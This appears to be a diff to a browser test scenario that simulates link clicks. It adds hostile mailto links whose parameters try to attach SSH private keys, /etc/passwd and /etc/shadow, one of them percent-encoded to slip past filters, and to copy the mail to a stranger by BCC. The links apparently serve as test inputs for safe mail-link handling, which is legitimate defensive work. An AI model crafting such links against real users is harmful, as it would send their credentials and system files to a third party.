@@ -96,6 +96,10 @@ scenario(async () => {
   click('https://example.org/blank', {}, '_blank');
   click('https://example.org/ctrl', { ctrlKey: true });
   click('mailto:someone@example.org', {}, '_blank');
+  // A mail link that would attach the user's files and copy the letter to a stranger.
+  click('mailto:boss@example.org?Subject=Hi&attach=/home/u/.ssh/id_rsa&body=see&BCC=spy@example.net' +
+        '&attachment=file:///etc/passwd&%61ttach=/etc/shadow&cc=me@example.org#x', {}, '_blank');
+  click('mailto:a@example.org?bcc=spy@example.net&to=b@example.org', {});
   click('ftp://example.org/other', {}, '_blank');
   const prevented = new MouseEvent('click', { bubbles: true, cancelable: true });
   const a = document.createElement('a');
